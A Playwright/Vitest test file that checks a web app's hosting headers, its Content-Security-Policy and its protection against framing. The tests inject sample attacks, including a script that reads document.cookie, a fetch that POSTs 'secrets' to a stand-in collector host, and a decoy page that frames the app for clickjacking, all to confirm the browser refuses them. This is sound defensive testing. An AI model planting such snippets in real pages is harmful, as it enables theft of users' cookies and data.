// The page as the hosting serves it: with the headers of firebase.json, under the policy its build wrote
// into it, which lets in nothing but the app's own code and the catalogue, and no site frames it.
import { describe, expect, inject, it } from 'vitest';
import { hostingHeaders } from '../scripts/hosting/hosting-headers.ts';
import { newAppContext, openApp, takePolicyViolations, withBrowser } from './browser.ts';
import { shown } from './journey-steps.ts';

const browser = withBrowser();

describe('the page as the hosting serves it', () => {
  it('comes with the hosting headers, and its build wrote its policy before anything it loads', async () => {
    const { page, errors } = await openApp(browser(), inject('appUrl'), 'md');
    // Loaded a second time because openApp hands back no response, and the headers are read from
    // one.
    const response = await page.goto(inject('appUrl'));
    // Playwright gives header names in lower case, so the expected ones are lowered to match;
    // toMatchObject lets the server send further headers.
    expect(response?.headers()).toMatchObject(
      Object.fromEntries(Object.entries(hostingHeaders()).map(([key, value]) => [key.toLowerCase(), value])),
    );
    // Order counts here: a policy in a meta element governs only what follows it, so a script
    // placed above it would escape the policy. Only the charset may come first.
    const head = await page.evaluate(() => [...document.head.children].map((element) => element.outerHTML));
    expect(head[0]).toBe('<meta charset="UTF-8">');
    expect(head[1]).toMatch(/^<meta http-equiv="Content-Security-Policy" content="default-src 'none'; /);
    await shown(page.locator('[data-page="AuthenticationPage"]'));
    expect(errors).toEqual([]);
    await page.context().close();
  });

  // Each case runs its code in the page and names the start or whole of the expected report: the
  // directive, then what it refused. An inline script has no address, so its text stops at "inline
  // in".
  it.each([
    {
      name: 'a script from another site',
      inject: `const script = document.createElement('script');
        script.src = 'https://scripts.example/steal.js';
        document.head.append(script);`,
      refused: 'script-src-elem refused https://scripts.example/steal.js',
    },
    {
      name: 'a script written into the page',
      inject: `const script = document.createElement('script');
        script.textContent = 'window.stolen = document.cookie';
        document.head.append(script);`,
      refused: 'script-src-elem refused inline in',
    },
    {
      name: 'a picture that reports to a tracker',
      inject: `new Image().src = 'https://tracker.example/pixel.gif?who=me';`,
      refused: 'img-src refused https://tracker.example/pixel.gif?who=me',
    },
    {
      name: 'a request to another site',
      inject: `fetch('https://collector.example/', { method: 'POST', body: 'secrets' }).catch(() => {});`,
      refused: 'connect-src refused https://collector.example/',
    },
  ])('refuses $name, and the journeys see the violation', async ({ inject: code, refused }) => {
    const { page, errors } = await openApp(browser(), inject('appUrl'), 'md');
    await shown(page.locator('[data-page="AuthenticationPage"]'));
    await page.evaluate(code);
    // Polled, as the browser reports a violation some time after the code has run. Unlike in the
    // other journeys, errors is meant to hold something here.
    await expect.poll(() => errors.some((error) => error.includes(refused))).toBe(true);
    expect(takePolicyViolations().some((violation) => violation.includes(refused))).toBe(true);
    await page.context().close();
  });

  it('is framed by no other site: a frame of it shows the browser error page instead', async () => {
    // A bare context instead of openApp, because the first page to load must be the decoy and not
    // the app.
    const context = await newAppContext(browser());
    const page = await context.newPage();
    const decoy = 'http://decoy.example/';
    // Answered by the test itself, so the made-up host is never looked up.
    await page.route(decoy, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><p>Win a prize!</p><iframe src="${inject('appUrl')}"></iframe>`,
      }),
    );
    // Set up before the navigation so the event is not missed; the filter skips the decoy's own
    // main frame, which fires the same event.
    const framed = page.waitForEvent('framenavigated', (frame) => frame !== page.mainFrame());
    await page.goto(decoy);
    // Chromium puts this address in a frame whose content it refused to show.
    expect((await framed).url()).toBe('chrome-error://chromewebdata/');
    await context.close();
  });
});
